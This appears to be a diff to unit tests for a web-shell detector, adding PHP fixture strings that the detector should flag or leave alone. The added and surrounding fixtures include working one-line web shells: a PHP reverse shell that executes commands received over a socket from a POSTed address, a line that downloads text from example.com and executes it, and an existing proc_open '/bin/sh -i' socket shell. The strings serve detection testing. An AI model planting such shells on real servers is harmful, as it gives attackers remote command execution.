@@ -159,6 +159,9 @@ TEST(ShellDetector, SocketsWithAShell) {
          "php.socket-shell"},
         {"php", "<?php $s = fsockopen($h, 4444); proc_open('/bin/sh -i', array(0 => $s, 1 => $s, 2 => $s), $p);",
          "php.socket-shell"},
+        {"php", "<?php $s = fsockopen($_POST['ip'], 21); while (!feof($s)) { $l = fgets($s, 8192); fputs($s, `$l`); }",
+         "php.socket-shell"},
+        {"php", "<?php $t = file_get_contents('http://example.com/task.txt'); echo `{$t}`;", "php.remote-code"},
         {"aspx", "<%@ Page Language=\"C#\" %><% var s = new Socket(AddressFamily.InterNetwork, SocketType.Raw, "
                  "ProtocolType.IP); %>", "aspx.socket-shell"},
         {"aspx", "<%@ Page Language=\"C#\" %><% var ip = IPAddress.Parse(Request.QueryString[\"host\"]);\n"
@@ -185,6 +188,7 @@ TEST(ShellDetector, LookAlikesStayClean) {
         {"php", "<?php $m = new PDO($dsn); $m->exec($_POST['sql']);", ""},
         {"php", "<?php $fp = fsockopen($host, 25); fwrite($fp, \"HELO x\\r\\n\"); echo fgets($fp);", ""},
         {"php", "<?php include 'header.php'; echo $title; exec($convert_path);", ""},
+        {"php", "<?php $s = fsockopen($host, 80); $v = fgets($s); echo `uptime`; fclose($s);", ""},
         {"php", "<?php assert($count > 0); assert('is_int($x)');", ""},
         {"php", "<?php $r = new ReflectionFunction('strtoupper'); echo $r->invoke($_GET['name']);", ""},
         {"php", "<?php $db->sqliteCreateFunction('md5rev', 'md5_reverse', 1); $db->createFunction('q', array($this, 'cb'));", ""},
